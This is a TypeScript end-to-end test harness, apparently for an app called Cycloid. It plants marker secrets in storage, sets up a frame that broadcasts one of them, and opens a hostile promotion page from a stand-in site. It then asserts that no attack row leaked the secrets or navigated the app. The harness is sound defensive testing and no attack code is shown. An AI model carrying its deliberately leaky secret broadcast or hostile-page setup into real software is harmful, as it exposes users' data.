/** Opens Cycloid with the secrets in place, and for the dialog scene the hostile page over it. */
export async function openScene(t: Pick<Trial, 's' | 'server' | 'standIn'>, scene: Scene): Promise<void> {
  const query = scene === 'dialog' ? `promo=banner:${CYCLOID.route}&promoTick=400&promoUrl=${encodeURIComponent(t.standIn.url + STAND_IN.page)}&ads.interstitialFill=0` : undefined;
  await openApp(t.s, t.server, query);
  await t.s.run(`localStorage.setItem('e2e-app-secret', ${js(APP_SECRET)});`);
  await tap(t.s, 'Cycloid');
  await waitFor(async () => (await topRouteName(t.s)) === CYCLOID.route, 'Cycloid on top');
  await documentShows(t, `${FOLDER}index.html`);
  await t.s.runInFrame(
    DOCUMENT_FRAME,
    `localStorage.setItem('e2e-document-secret', ${js(DOCUMENT_SECRET)}); document.body.dataset.secret = ${js(DOCUMENT_SECRET)};
     const channel = new BroadcastChannel('e2e'); setInterval(() => channel.postMessage(${js(DOCUMENT_SECRET)}), 40);`,
  );
  if (scene === 'dialog') {
    await openDialog(t);
    await t.s.runInFrame(PROMOTION_FRAME, "localStorage.setItem('e2e-promotion-own', 'promotion');");
  }
}

/** Runs a row in a scene already open, and asserts what must hold after it. */
export async function runAttack(t: Trial, row: Attack): Promise<unknown> {
  const appUrl = await t.s.run<string>('return location.href;');
  const routesBefore = await routeNames(t.s);
  const windowsBefore = (await t.s.otherWindows()).length;
  const answer = await row.act(t);
  if (row.answers !== undefined) assert.deepEqual(answer, row.answers, 'what the attack’s script answered');
  if (row.shows) await documentShows(t, row.shows);
  if (row.dialogShows !== undefined) await promotionShows(t, row.dialogShows);
  if (row.opens) await waitFor(async () => (await topRouteName(t.s)) === row.opens, `${row.opens} on top`);
  const outside = row.outside === 'some' ? 1 : (row.outside ?? 0);
  if (outside) await waitFor(async () => (await t.s.otherWindows()).length >= windowsBefore + outside, 'a window outside the app');
  await row.check?.(t, answer);

  assert.equal(await t.s.run('return location.href;'), appUrl, 'the app itself was not navigated');
  if (!row.leaves) {
    if (row.opens) assert.equal(await topRouteName(t.s), row.opens);
    else if (!row.closesDialog) assert.deepEqual(await routeNames(t.s), routesBefore, 'the pages stay');
    if (!row.shows && !row.opens) await documentShows(t, `${FOLDER}index.html`);
    if (row.scene === 'dialog' && !row.closesDialog) {
      assert.equal(await dialogOpen(t.s), true, 'the dialog stays');
      if (row.dialogShows === undefined) await promotionShows(t, STAND_IN.page);
    }
  }
  if (row.outside !== 'some') assert.equal((await t.s.otherWindows()).length, windowsBefore + outside, 'windows opened outside');
  const everything = t.standIn.everything();
  for (const secret of [APP_SECRET, DOCUMENT_SECRET]) assert.ok(!everything.includes(secret), `nothing sent ${secret} to another site`);
  if (row.reaches) row.reaches(t.standIn, t);
  else if (row.scene === 'document') assert.deepEqual(t.standIn.requests, [], 'nothing of the document reached another site');
  else assert.deepEqual(beyondPage(t.standIn), [], 'the dialog’s page asked its site for nothing more');
  assert.deepEqual(t.standIn.packets, row.knownLimit ? t.standIn.packets : [], 'no packets');
  return answer;
}
